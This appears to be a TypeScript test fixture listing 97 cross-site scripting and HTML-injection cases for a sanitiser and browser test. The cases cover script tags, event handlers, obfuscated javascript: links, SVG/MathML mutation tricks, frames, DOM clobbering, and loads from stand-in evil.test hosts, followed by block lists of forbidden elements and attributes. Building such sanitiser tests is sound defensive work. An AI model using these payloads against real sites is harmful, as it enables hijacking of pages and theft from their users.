/*
 * Hostile markup as a backend might send it in any text field: each case, if
 * anything of it ran, would set `top.__zelPwned` to the case's number, load
 * something from a host under `evil.test`, or open or navigate somewhere.
 * Every case starts with its visible mark ("Zeile-07"), so that a field that
 * shortens its text still shows it, and says what a reader must still see.
 * Shared by the sanitiser's unit test and the browser test of the screens.
 */

export interface HostileMarkup {
  /**
   * The case's place in the table, counted from 1, not a number written down with it. The same
   * number returns in the visible mark, in the value the payload assigns and in many of the
   * foreign addresses, so a flag value or a request seen in a test leads back to one row. Putting
   * a row in the middle renumbers the rows after it.
   */
  id: number
  /**
   * Only labels the case. Neither the markup nor the expected text is built from it, so rewording
   * a name changes no other field.
   */
  name: string
  /**
   * The raw markup with its mark and payload already filled in, exactly as a text field would
   * carry it. Nothing here is escaped or cleaned: put into a page as it stands, it may run, load
   * or navigate.
   */
  html: string
  /** What a reader sees once it is rendered, blanks collapsed. */
  text: string
  /** Markup written as text on purpose (character references): its text shows tag-like strings. */
  literal?: boolean
  /** Leaves its markup open: whatever follows it in the same text is taken into it (and dropped). */
  open?: boolean
}

/** The flag a payload sets when it runs. */
export const PWNED = '__zelPwned'

/** Hosts nothing may ever be loaded from or sent to. */
export const EVIL_HOST = /(^|\.)evil\.test$/

/** The visible mark of case `n`. */
export const mark = (n: number): string => `Zeile-${String(n).padStart(2, '0')}`

/**
 * Builds one case's markup from the payload statement, the visible mark and the case number.
 * Payload and mark are both strings, so swapping them in a row still compiles and merely yields
 * markup that tests nothing. Rows that load or open something instead of running the statement
 * leave the first parameter unused and work the number into the address. The handler written with
 * character references also skips it, since the ready statement holds none, and composes its own
 * from the flag's name and the number.
 */
type Build = (run: string, mark: string, n: number) => string

/**
 * The order of the rows gives the numbers, so a new case at the end leaves the existing ones as
 * they are. The optional text function takes the mark first and the payload second, the reverse of
 * the builder, and the compiler can't tell the two strings apart. Leaving it out, or passing null
 * to reach the later places, means that only the mark may stay visible. A row ending in null,
 * false, true is thus not literal but leaves its markup open, and a test joining several cases in
 * one text has to expect it to swallow its successors.
 */
const cases: Array<[name: string, build: Build, text?: ((mark: string, run: string) => string) | null, literal?: boolean, open?: boolean]> = [
  // scripts
  ['script element', (run, m) => `${m} <script>${run}</script>Ende`, (m) => `${m} Ende`],
  ['script from a foreign host', (_run, m, n) => `${m} <script src="https://js.evil.test/${n}.js"></script>`],
  ['upper-case script', (run, m) => `${m} <SCRIPT>${run}</SCRIPT>`],
  // the split names are no script: the code stays as text
  ['script split around a script', (run, m) => `${m} <scr<script>ipt>${run}</scr</script>ipt>`, (m, run) => `${m} ipt>${run}ipt>`, true],
  ['script with a slash attribute', (run, m) => `${m} <script/x>${run}</script>`],
  ['script left open', (run, m) => `${m} <script>${run}`, null, false, true],
  // event handlers
  ['img onerror', (run, m) => `${m} <img src=x onerror="${run}">`],
  ['img onerror without quotes, with alt', (run, m) => `<b>${m}</b> <img src="x" alt="Bild" onerror=${run}>`],
  ['body onload', (run, m) => `<body onload="${run}">${m}</body>`],
  ['svg onload', (run, m) => `${m} <svg onload="${run}"></svg>`],
  ['input with autofocus and onfocus', (run, m) => `${m} <input autofocus onfocus="${run}">`],
  ['focusable div with autofocus', (run, m) => `<div tabindex="0" autofocus onfocus="${run}" onfocusin="${run}">${m}</div>`],
  ['animation start', (run, m) => `<style>@keyframes zel{from{opacity:1}}</style><b style="animation:zel 1s" onanimationstart="${run}" onanimationend="${run}">${m}</b>`],
  ['details ontoggle', (run, m) => `<details open ontoggle="${run}"><summary>${m}</summary>mehr</details>`, (m) => `${m}`],
  ['video source onerror', (run, m) => `${m} <video><source src="x" onerror="${run}"></video>`],
  ['audio onerror', (run, m) => `${m} <audio src="x" onerror="${run}"></audio>`],
  ['pointer handlers', (run, m) => `<b onmouseover="${run}" onmouseenter="${run}" onpointerdown="${run}" onclick="${run}">${m}</b>`],
  ['handler on a link', (run, m) => `<a onclick="${run}" onmouseover="${run}">${m}</a>`],
  ['marquee onstart', (run, m) => `<marquee onstart="${run}">${m}</marquee>`],
  ['handler with entities', (_run, m, n) => `${m} <img src=x onerror="&#116;&#111;&#112;.${PWNED}=${n}">`],
  // links with script, data and vbscript schemes
  ['javascript: link', (run, m) => `<a href="javascript:${run}">${m}</a>`],
  ['mixed-case scheme', (run, m) => `<a href="JaVaScRiPt:${run}">${m}</a>`],
  ['decimal-entity scheme', (run, m) => `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run}">${m}</a>`],
  ['hex-entity scheme', (run, m) => `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${run}">${m}</a>`],
  ['padded entities', (run, m) => `<a href="&#0000106&#0000097vascript:${run}">${m}</a>`],
  ['named entity colon', (run, m) => `<a href="javascript&colon;${run}">${m}</a>`],
  ['tab inside the scheme', (run, m) => `<a href="jav&#x09;ascript:${run}">${m}</a>`],
  ['newline inside the scheme', (run, m) => `<a href="java&#x0A;script:${run}">${m}</a>`],
  ['raw tab and newline inside the scheme', (run, m) => `<a href="ja\tva\nscript:${run}">${m}</a>`],
  ['carriage return and blanks before the scheme', (run, m) => `<a href=" &#x0D; javascript:${run}">${m}</a>`],
  ['data: link', (run, m) => `<a href="data:text/html,<script>${run}</script>">${m}</a>`],
  ['base64 data: link', (_run, m) => `<a href="data:text/html;base64,PHNjcmlwdD50b3AuX196ZWxQd25lZD0zMjwvc2NyaXB0Pg==">${m}</a>`],
  ['vbscript: link', (_run, m, n) => `<a href="vbscript:msgbox(${n})">${m}</a>`],
  ['javascript: link marked for the in-app browser', (run, m) => `<a class="inAppBrowser" href="javascript:${run}">${m}</a>`],
  ['javascript: area in an image map', (run, m) => `${m} <map name="z"><area shape="rect" coords="0,0,50,50" href="javascript:${run}"></map><img usemap="#z" src="x">`],
  ['window.open in a link', (_run, m, n) => `<a href="javascript:open('https://popup.evil.test/${n}')">${m}</a>`],
  // svg and mathml
  ['svg link with xlink:href', (run, m) => `${m} <svg><a xlink:href="javascript:${run}"><text x="10" y="20">svg</text></a></svg>`],
  ['svg use with a data address', (_run, m, n) => `${m} <svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='top.${PWNED}=${n}'/></svg>#x"/></svg>`],
  ['svg animate onbegin', (run, m) => `${m} <svg><animate onbegin="${run}" attributeName="x" dur="1s"/></svg>`],
  ['svg set turning a link to script', (run, m) => `${m} <svg><a><set attributeName="href" to="javascript:${run}"/><text y="20">x</text></a></svg>`],
  ['mathml maction link', (run, m) => `${m} <math><maction actiontype="statusline" xlink:href="javascript:${run}">klick</maction></math>`],
  ['mathml link on math', (run, m) => `${m} <math href="javascript:${run}"><mi>x</mi></math>`],
  ['svg foreignObject', (run, m) => `${m} <svg><foreignObject><img src=x onerror="${run}"></foreignObject></svg>`],
  ['mglyph style namespace confusion', (run, m) => `${m} <math><mtext><table><mglyph><style><img src=x onerror="${run}">`, null, false, true],
  ['svg style closing paragraph', (run, m) => `${m} <svg></p><style><a id="</style><img src=1 onerror=${run}>">`],
  ['form inside math mutation', (run, m) => `${m} <form><math><mtext></form><form><mglyph><style></math><img src onerror="${run}">`, null, false, true],
  ['svg title breakout', (run, m) => `${m} <svg><title><a title="</title><img src=x onerror=${run}>"></a></title></svg>`],
  // styles
  ['style attribute loading a foreign address', (_run, m, n) => `<p style="background:url(https://css.evil.test/${n}.png)">${m}</p>`],
  ['css expression', (run, m) => `<div style="width:expression(${run})">${m}</div>`],
  ['style element with @import', (_run, m, n) => `<style>@import url(https://css.evil.test/${n}.css);</style>${m}`],
  ['style element with url()', (_run, m, n) => `<style>body{background:url("https://css.evil.test/${n}.png")}</style>${m}`],
  ['style element hiding the page', (_run, m) => `<style>body,ion-app{display:none!important}</style>${m}`],
  ['link stylesheet', (_run, m, n) => `${m} <link rel="stylesheet" href="https://css.evil.test/${n}.css">`],
  ['link preload and prefetch', (_run, m, n) => `${m} <link rel="prefetch" href="https://css.evil.test/${n}"><link rel="preload" as="script" href="https://js.evil.test/${n}.js">`],
  // the document's head
  ['meta refresh to script', (run, m) => `${m} <meta http-equiv="refresh" content="0;url=javascript:${run}">`],
  ['meta refresh to a foreign page', (_run, m, n) => `${m} <meta http-equiv="refresh" content="0;url=https://nav.evil.test/${n}">`],
  ['base href', (_run, m) => `<base href="https://base.evil.test/">${m} <a href="seite">mehr</a>`, (m) => `${m} mehr`],
  ['form with a foreign action', (_run, m, n) => `<form action="https://form.evil.test/${n}" method="post"><input name="q" value="x"><button>Senden</button></form>${m}`],
  ['button formaction', (run, m) => `${m} <button formaction="javascript:${run}" autofocus>Los</button>`],
  ['image input', (run, m) => `${m} <input type="image" src="x" onerror="${run}">`],
  // frames
  ['frame from a foreign host', (_run, m, n) => `${m} <iframe src="https://frame.evil.test/${n}"></iframe>`],
  ['frame with a script address', (run, m) => `${m} <iframe src="javascript:${run}"></iframe>`],
  ['frame with srcdoc', (run, m) => `${m} <iframe srcdoc="<script>${run}</script>"></iframe>`],
  ['frame with a data address', (run, m) => `${m} <iframe src="data:text/html,<script>${run}</script>"></iframe>`],
  ['frame on a look-alike host', (_run, m, n) => `${m} <iframe src="https://www.youtube.com.evil.test/embed/${n}"></iframe>`],
  ['frame on a video host over a user name', (_run, m, n) => `${m} <iframe src="https://frame.evil.test@www.youtube.com/embed/${n}"></iframe>`],
  ['frameset', (run, m) => `${m} <frameset><frame src="javascript:${run}"></frameset>`],
  ['object', (_run, m, n) => `${m} <object data="https://frame.evil.test/${n}.swf" type="application/x-shockwave-flash"></object>`],
  ['embed', (_run, m, n) => `${m} <embed src="https://frame.evil.test/${n}.swf">`],
  ['portal', (_run, m, n) => `${m} <portal src="https://frame.evil.test/${n}"></portal>`],
  // broken and nested markup
  ['tag left open at the end', (run, m) => `${m} <img src="x" onerror="${run}"`],
  ['doubled angle bracket', (run, m) => `${m} <<script>${run}//<</script>`, (m) => `${m} <`, true],
  ['comment inside the scheme', (run, m) => `<a href="java<!-- -->script:${run}">${m}</a>`],
  ['crossed inline tags', (_run, m) => `<b>${m} <i>fett</b> kursiv</i>`, (m) => `${m} fett kursiv`],
  ['table torn by a paragraph', (_run, m) => `<div><p><table><tr><td>${m}</td></p></div><td>Zelle</td>`, (m) => `${m}`],
  ['unclosed attribute quote', (run, m) => `${m} <a title="x>${run}</a>`, null, false, true],
  // comments and cdata
  ['comment hiding an image', (run, m) => `${m} <!--<img src="--><img src=x onerror=${run}//">`],
  ['cdata in html', (run, m) => `${m} <![CDATA[<img src=x onerror=${run}>]]>`],
  ['cdata in svg', (run, m) => `${m} <svg><![CDATA[><img src=x onerror=${run}>]]></svg>`],
  ['comment closed by --!>', (run, m) => `${m} <!-- --!><img src=x onerror=${run}>`],
  ['conditional comment', (run, m) => `${m} <!--[if gte IE 4]><script>${run}</script><![endif]-->`],
  // character references
  ['escaped script as text', (run, m) => `${m} &lt;script&gt;${run}&lt;/script&gt;`, (m, run) => `${m} <script>${run}</script>`, true],
  ['escaped image as text', (run, m) => `${m} &lt;img src=x onerror=${run}&gt;`, (m, run) => `${m} <img src=x onerror=${run}>`, true],
  ['doubly escaped bold', (_run, m) => `${m} &amp;lt;b&amp;gt;fett&amp;lt;/b&amp;gt;`, (m) => `${m} &lt;b&gt;fett&lt;/b&gt;`, true],
  ['entities in ordinary text', (_run, m) => `${m} Auto &amp; Motor &#8211; &quot;Technik&quot; &gt; Rest`, (m) => `${m} Auto & Motor – "Technik" > Rest`],
  // template and raw-text tricks
  ['template', (run, m) => `${m} <template><img src=x onerror="${run}"></template>`],
  ['noscript title breakout', (run, m) => `${m} <noscript><p title="</noscript><img src=x onerror=${run}>">`],
  ['noembed breakout', (run, m) => `${m} <noembed><img title="</noembed><img src=x onerror=${run}>"></noembed>`],
  // the text field goes, its text (a tag written as text) stays
  ['textarea breakout', (run, m) => `${m} <textarea><img title="</textarea><img src=x onerror=${run}>"></textarea>`, (m) => `${m} <img title="">`, true],
  ['xmp breakout', (run, m) => `${m} <xmp><img title="</xmp><img src=x onerror=${run}>"></xmp>`],
  ['title breakout', (run, m) => `${m} <title><img title="</title><img src=x onerror=${run}>"></title>`],
  ['iframe text breakout', (run, m) => `${m} <iframe><img title="</iframe><img src=x onerror=${run}>"></iframe>`],
  ['style text breakout', (run, m) => `${m} <style><img title="</style><img src=x onerror=${run}>"></style>`],
  // dom clobbering
  ['clobbering location and cookie', (_run, m) => `<a id="location" href="https://nav.evil.test/">${m}</a><img name="cookie" src="x"><form name="body"></form>`],
  ['clobbering document methods', (_run, m) => `<img name="getElementById" src="x"><img name="querySelector"><form id="createElement"></form>${m}`],
  ['clobbering the test hooks', (_run, m) => `<a id="__zelTest" name="opened" href="https://nav.evil.test/">${m}</a><img name="__zelTest"><img id="${PWNED}">`],
  ['clobbering the page hooks', (_run, m) => `<img name="handleOpenURL" src="x"><a id="open" href="https://nav.evil.test/">${m}</a>`],
]

/**
 * Turns the rows into finished cases once, when the module loads, so tests importing it within one
 * module instance share the same objects. The readonly type keeps callers from adding, removing or
 * sorting entries at compile time, but it doesn't freeze the array or protect the fields of a
 * case, so a test that needs a variant should copy the case first.
 */
export const HOSTILE_MARKUP: readonly HostileMarkup[] = cases.map(([name, build, text, literal, open], i) => {
  // Starts at 1, so the value a payload leaves in the flag is never 0 and a plain truth test on
  // the flag catches the first case too. Marks are padded to two digits, which keeps them equally
  // long up to 99. With 97 rows now, a hundredth would bring a mark that begins with the whole of
  // Zeile-10, and a search for the tenth case would also hit it.
  const n = i + 1
  // The statement has no blanks, quotes or angle brackets, and the rows rely on that: the same
  // string goes into script bodies, quoted attributes, unquoted attributes and script addresses. A
  // blank would end an unquoted handler early, and a double quote would close a quoted one, so the
  // case would no longer test what its name says. It assigns on top, not on the current window, so
  // a payload that runs in a frame of the same origin still shows in the outermost page. For the
  // seventh row it reads top.__zelPwned=7.
  const run = `top.${PWNED}=${n}`
  // Without a text function the expected text is the bare mark, so whatever else the markup shows
  // counts as left over. With one, it is called with mark and payload: the row with crossed inline
  // tags is number 74 and expects "Zeile-74 fett kursiv". The two flags are spread in only when
  // true, so an ordinary case lacks the keys altogether instead of holding false or undefined. Row
  // 6, given as null, false, true, ends up with the text "Zeile-06", with open set and with no
  // literal key.
  return { id: n, name, html: build(run, mark(n), n), text: text ? text(mark(n), run) : mark(n), ...(literal ? { literal } : {}), ...(open ? { open } : {}) }
})

/** Elements that hostile markup never leaves behind once rendered (frames are checked on their own). */
export const FORBIDDEN_ELEMENTS =
  'script, style, link, meta, base, form, input, button, textarea, select, frame, frameset, object, embed, applet, portal, svg, math, template, noscript, noembed, xmp'

/** An attribute that hostile markup never keeps: handlers, styles, form targets, frame contents. */
export const FORBIDDEN_ATTRIBUTE = /^(on|style$|srcdoc$|action$|formaction$|xlink:|target$|http-equiv$)/i

/** Addresses that links and media may keep. */
export const KEPT_ADDRESS = /^(?:https?|mailto):/i
